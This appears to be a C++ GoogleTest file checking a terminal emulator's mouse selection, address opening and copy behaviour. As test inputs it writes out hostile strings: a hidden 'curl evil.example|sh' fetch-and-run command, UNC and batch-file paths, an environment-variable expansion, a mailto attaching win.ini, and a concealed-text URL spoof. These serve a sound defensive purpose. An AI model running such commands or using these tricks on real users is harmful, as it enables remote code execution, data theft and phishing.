// The mouse as the program composes it: the menus read its selection, and its
// actions reach the interpreter and the host's pending input.
#include <gtest/gtest.h>

#include <string>

#include "../emulation/terminal_test_fixture.h"
#include "outside_fakes.h"
#include "app/composition.h"
#include "commands/interpreter.h"
#include "commands/settings_record.h"
#include "emulation/graphics/sixel_graphics.h"
#include "emulation/input/keyboard.h"
#include "emulation/input/mouse_actions.h"
#include "emulation/operations/attribute_operations.h"
#include "emulation/operations/screen_operations.h"
#include "emulation/types/term_types.h"
#include "ui/clipboard/clipboard.h"
#include "ui/menus/menu_dispatcher.h"
#include "ui/menus/menu_services.h"

namespace {

class ProgramMouse : public emulation_test::TerminalTest {
  protected:
    void BeforeType() override { app::ComposeProgram(); }
    void TearDown() override {
        emulation::ResetMouseSelection();
        emulation::ScreenOperations.Hooks = {};
        emulation::AttributeOperations.Hooks = {};
        emulation::SetTermTypeConsole(nullptr);
        emulation::ResetKeyboard();
        TerminalTest::TearDown();
    }
};

TEST_F(ProgramMouse, MenusSeeTheSelectionAndActionsReachTheirUnits) {
    Start("VT220");
    ui::ScreenCellRect cells;
    EXPECT_FALSE(ui::MenuServices.MouseSelection(cells));
    emulation::MouseSelection = {7, 3, 2, 1, true, false};
    commands::Settings.BlockType = 0;
    ASSERT_TRUE(ui::MenuServices.MouseSelection(cells));
    EXPECT_EQ(cells.Left, 2);
    EXPECT_EQ(cells.Top, 1);
    EXPECT_EQ(cells.Right, 7);
    EXPECT_EQ(cells.Bottom, 3);
    emulation::ResetMouseSelection();

    Feed("hello world");
    commands::Interpreter.PendingInput.Assign("");
    commands::Interpreter.PendingSendText.clear();
    emulation::RunMouseAction(commands::Settings.MouseLeftDouble.Action, 0, 0, 0, 8, 1);
    EXPECT_EQ(commands::Interpreter.PendingSendText, u"world\r");

    emulation::MouseActions.RunCommand("BEEP OFF");
    EXPECT_EQ(commands::Interpreter.CurrentFunction, 2);
}

// Host text under the mouse reaches the shell by a double-click or the
// popup's "Start URL" only when it is a web or mail address, and as it
// stands on the screen.
TEST_F(ProgramMouse, OnlyAddressesOnTheScreenReachTheShell) {
    struct Case {
        const char* text;
        const char16_t* opened;  // nullptr: nothing started
    };
    const Case cases[] = {
        {"C:\\windows\\system32\\notepad.exe", nullptr},
        {"\\\\evil.example\\share\\run@me.exe", nullptr},
        {"C:\\Users\\x@y\\payload.bat", nullptr},
        {"a@b.c", u"mailto:a@b.c"},
        {"http://example.com/", u"http://example.com/"},
        // The shell would put the user's name or a file in their place.
        {"www.example.com/%USERNAME%", u"http://www.example.com/%25USERNAME%25"},
        {"mailto:a@b.c?attach=C:/windows/win.ini", u"mailto:a@b.c"},
        // Concealed text (SGR 8) is not on the screen: the address ends where it shows a blank.
        {"http://bank.example\x1b[8m.evil.example/x\x1b[0m", u"http://bank.example"},
    };
    for (const bool popup : {false, true}) {
        for (const auto& c : cases) {
            SCOPED_TRACE(std::string(c.text) + (popup ? " (popup)" : " (double-click)"));
            Start("VT220");
            outside_test::FakeShell shell;
            Feed(std::string(c.text) + " rest");
            commands::Interpreter.PendingInput.Assign("");
            ui::MenuDispatch.PendingCommand.clear();
            if (popup) {
                emulation::RunMouseAction(7, 0, 0, 0, 3, 1);
                ui::HandleMenuCommand(585);
                if (!ui::MenuDispatch.PendingCommand.empty())
                    commands::ExecuteFunction(ui::MenuDispatch.PendingCommand);
            } else {
                emulation::RunMouseAction(6, 0, 0, 0, 3, 1);
            }
            if (c.opened == nullptr) {
                EXPECT_TRUE(shell.Calls.empty());
            } else {
                ASSERT_EQ(shell.Calls.size(), 1u);
                EXPECT_EQ(shell.Calls[0].Operation, u"open");
                EXPECT_EQ(shell.Calls[0].File, c.opened);
            }
        }
    }
    // A selection holds any text; a variable reference in it is not expanded.
    Start("VT220");
    outside_test::FakeShell shell;
    Feed("www.example.com/${OZM_WINNAME}");
    emulation::MouseSelection = {30, 1, 1, 1, true, false};
    emulation::RunMouseAction(6, 0, 0, 0, 3, 1);
    EXPECT_TRUE(shell.Calls.empty());
}


// What the user copies is what the screen shows: concealed text is copied as the blanks the
// window shows in its place, in every form of the copy and in a word picked by a double-click.
TEST_F(ProgramMouse, ConcealedTextIsNotCopied) {
    Start("VT220");
    Feed("Run: ls -l\x1b[8m;curl evil.example|sh\x1b[0m to list\r\nsafe\x1b[8mword\x1b[0m");
    const ui::ClipboardTexts t = ui::ScreenRangeTexts({1, 1, 60, 1}, 0);
    const std::string shown = "Run: ls -l" + std::string(21, ' ') + " to list";
    EXPECT_EQ(t.Ansi.substr(0, shown.size()), shown);
    EXPECT_EQ(t.Oem.substr(0, shown.size()), shown);
    EXPECT_EQ(t.Unicode.substr(0, shown.size()), std::u16string(shown.begin(), shown.end()));
    commands::Interpreter.PendingSendText.clear();
    emulation::RunMouseAction(commands::Settings.MouseLeftDouble.Action, 0, 0, 0, 2, 2);
    EXPECT_EQ(commands::Interpreter.PendingSendText, u"safe\r");
}

}  // namespace
